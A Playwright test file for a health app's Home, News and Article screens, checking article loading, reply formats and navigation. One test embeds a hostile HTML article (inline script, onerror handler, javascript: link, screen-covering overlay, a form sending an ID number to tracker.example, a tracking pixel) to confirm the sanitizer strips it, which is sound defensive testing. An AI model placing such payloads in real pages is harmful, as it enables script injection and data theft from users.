import type { Page } from '@playwright/test';
import { firstFacilityPatients, type SeedPatient } from '../standin/seed';
import { articleRow, contentReply, type Envelope, storeArticle } from './fixtures/content';
import { expect, test } from './fixtures/contentPolicy';
import { pullToRefresh, refreshEnded, shownScreen } from './fixtures/screens';
import { BANNER_LIST, INFORMATION_LIST } from './fixtures/services';
import { startSignedIn } from './fixtures/session';
import { storedValue } from './fixtures/store';

// The article lists of Home and News, their two reply envelopes, and the Article screen.

// Reading articles changes nothing at the stand-in: these tests may share a patient.
const patient = firstFacilityPatients[3] as SeedPatient;

const articleRows = (page: Page) => shownScreen(page).locator('.article-row');
const articleScreen = (page: Page) => page.locator('ion-content.article');
const closeButton = (page: Page) => shownScreen(page).getByRole('button', { name: 'Tutup' });

async function openHome(page: Page) {
  await startSignedIn(page, patient);
  const reply = page.waitForResponse(INFORMATION_LIST);
  await page.goto('/home');
  await expect(page.getByRole('heading', { name: patient.nama })).toBeVisible();
  return (await (await reply).json()) as { data: { rows: Record<string, unknown>[] } };
}

test.describe('opening an article', () => {
  test('from Home: the whole row is handed over, shown, and gone once the screen is left', async ({ page }) => {
    const reply = await openHome(page);
    const row = reply.data.rows[0];
    await articleRows(page).first().click();

    await expect(articleScreen(page).getByRole('heading', { name: String(row?.title) })).toBeVisible();
    expect(JSON.parse((await storedValue(page, 'article_data')) ?? '')).toEqual(row);
    await expect(articleScreen(page).locator('.article-date')).toHaveText('Tanggal: 28/12/2026');
    const picture = articleScreen(page).locator('.article-picture img');
    await expect(picture).toHaveAttribute('loading', 'lazy');
    await expect(picture).toHaveAttribute('src', /\/media\/information\/thumb\/dbd_500x375_thumb\.jpg$/);
    // The markup's formatting: paragraphs, bold text, a list.
    await expect(articleScreen(page).locator('.article-body p').first()).toBeVisible();
    await expect(articleScreen(page).locator('.article-body strong').first()).toBeVisible();
    await expect(articleScreen(page).locator('.article-body li').first()).toBeVisible();

    await closeButton(page).click();
    await expect(page.getByRole('heading', { name: patient.nama })).toBeVisible();
    await expect.poll(() => storedValue(page, 'article_data')).toBeNull();
  });

  test('from News: twenty rows; back from an article the list is as it was', async ({ page }) => {
    await openHome(page);
    let requests = 0;
    page.on('request', (request) => {
      if (INFORMATION_LIST.test(request.url())) requests++;
    });
    const reply = page.waitForResponse(INFORMATION_LIST);
    await page.getByRole('button', { name: 'Artikel', exact: true }).click();
    expect(new URL((await reply).url()).searchParams.get('row')).toBe('20');
    const rows = ((await (await reply).json()) as { data: { rows: Record<string, unknown>[] } }).data.rows;
    await expect(articleRows(page)).toHaveCount(20);

    await articleRows(page).nth(2).click();
    await expect(articleScreen(page).getByRole('heading', { name: String(rows[2]?.title) })).toBeVisible();
    expect(JSON.parse((await storedValue(page, 'article_data')) ?? '')).toEqual(rows[2]);

    await closeButton(page).click();
    await expect(articleRows(page)).toHaveCount(20);
    await expect(articleRows(page).nth(2)).toContainText(String(rows[2]?.title));
    await expect.poll(() => storedValue(page, 'article_data')).toBeNull();
    expect(requests).toBe(1);
  });
});

// Which envelope the content lists come in is not settled: both screens read the rows from
// `data` or `response`, whichever the reply holds, on the first load and on a refresh.
test.describe('either envelope', () => {
  const screens = [
    { name: 'Home', path: '/home', rows: 5 },
    { name: 'News', path: '/news/', rows: 20 },
  ];
  for (const screen of screens) {
    for (const envelope of ['data', 'response'] as Envelope[]) {
      test(`${screen.name}: rows in "${envelope}" on the first load and on a refresh`, async ({ page }) => {
        let title = 'Pertama';
        await page.route(INFORMATION_LIST, (route) => route.fulfill(contentReply(envelope, [articleRow(title)])));
        await page.route(BANNER_LIST, (route) =>
          route.fulfill(contentReply(envelope, [{ url: 'https://www.kemkes.go.id/', image_url: 'imunisasi.jpg' }])),
        );
        await startSignedIn(page, patient);
        await page.goto(screen.path);
        await expect(articleRows(page)).toHaveText([/Pertama/]);
        if (screen.name === 'Home') await expect(page.locator('.home-banners .swiper-slide')).toHaveCount(1);

        title = 'Sesudah refresh';
        await pullToRefresh(page, INFORMATION_LIST);
        await refreshEnded(page);
        await expect(articleRows(page)).toHaveText([/Sesudah refresh/]);
      });
    }
  }
});

test.describe('the Article screen', () => {
  test('a hostile article shows its formatted text only: nothing runs, loads from elsewhere, covers the close button or unstyles the app, and its web link opens a new tab', async ({
    page,
    context,
    policyViolations,
  }) => {
    const elsewhere: string[] = [];
    await context.route('https://tracker.example/**', (route) => {
      elsewhere.push(new URL(route.request().url()).pathname);
      return route.fulfill({ status: 204 });
    });
    await context.route('https://www.kemkes.go.id/**', (route) => route.fulfill({ body: 'ok' }));
    await storeArticle(
      page,
      articleRow('Artikel berbahaya', {
        body:
          '<p>Paragraf <b>tebal</b></p><style>ion-app{display:none}</style>' +
          '<p style="position:fixed;inset:0;z-index:99999;margin:0;background:#fff">Menutupi layar</p>' +
          '<form action="https://tracker.example/nik" method="post"><p>Masukkan NIK Anda</p>' +
          '<input name="nik"><button type="submit">Kirim</button></form>' +
          '<p><img src="https://tracker.example/pixel.gif" alt=""></p>' +
          '<script>window.ran = "script"</script><img src="x.png" onerror="window.ran = \'onerror\'">' +
          '<p><a href="javascript:window.ran=\'link\'">tautan jahat</a> dan ' +
          '<a href="https://www.kemkes.go.id/">Kemenkes</a></p>',
      }),
    );
    await page.goto('/information/');
    const screen = articleScreen(page);
    const body = screen.locator('.article-body');
    await expect(body.locator('b')).toHaveText('tebal');
    await expect(body).toContainText('Menutupi layar');
    await expect(body.locator('style, [style], form, input, button, img, script, [onerror]')).toHaveCount(0);

    // The app keeps its look, and the close button is on top where a tap reaches it.
    expect(await page.locator('ion-app').evaluate((app) => getComputedStyle(app).display)).toBe('flex');
    const close = screen.getByRole('button', { name: 'Tutup' });
    await expect(close).toBeVisible();
    const tapReaches = await close.evaluate((button) => {
      const box = button.getBoundingClientRect();
      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
      return hit !== null && button.contains(hit);
    });
    expect(tapReaches).toBe(true);

    await body.getByText('tautan jahat').click();

    // A web link opens a new tab that cannot reach back into the app, which stays where it was.
    const opened = page.waitForEvent('popup');
    await body.getByRole('link', { name: 'Kemenkes' }).click();
    const tab = await opened;
    // The bad link's address would have run as the page followed it, before this later tap's tab.
    expect(await page.evaluate(() => (window as unknown as { ran?: string }).ran)).toBeUndefined();
    expect(tab.url()).toBe('https://www.kemkes.go.id/');
    expect(await tab.evaluate(() => window.opener)).toBeNull();
    await expect(page).toHaveURL(/\/information\/?$/);
    expect(elsewhere).toEqual([]);

    // The policy refused the event handler as the markup was read, before the allowlist dropped it.
    expect([...new Set(policyViolations)]).toEqual(['script-src-attr blocked inline']);
    policyViolations.length = 0;

    await close.click();
    await expect(page).not.toHaveURL(/\/information\/?$/);
  });

  test('an article without a date shows "Tanggal: " alone', async ({ page }) => {
    await storeArticle(page, articleRow('Tanpa tanggal', { created_at: undefined }));
    await page.goto('/information/');
    await expect(articleScreen(page).getByRole('heading', { name: 'Tanpa tanggal' })).toBeVisible();
    expect(await articleScreen(page).locator('.article-date').textContent()).toBe('Tanggal: ');
  });

  test('without a stored article the page holds only a close button, which leads on', async ({ page }) => {
    await page.goto('/information/');
    const content = shownScreen(page).locator('ion-content');
    await expect(closeButton(page)).toBeVisible();
    expect(await content.evaluate((element) => element.children.length)).toBe(1);
    await closeButton(page).click();
    await expect(page.getByRole('button', { name: 'MASUK' })).toBeVisible();
  });
});
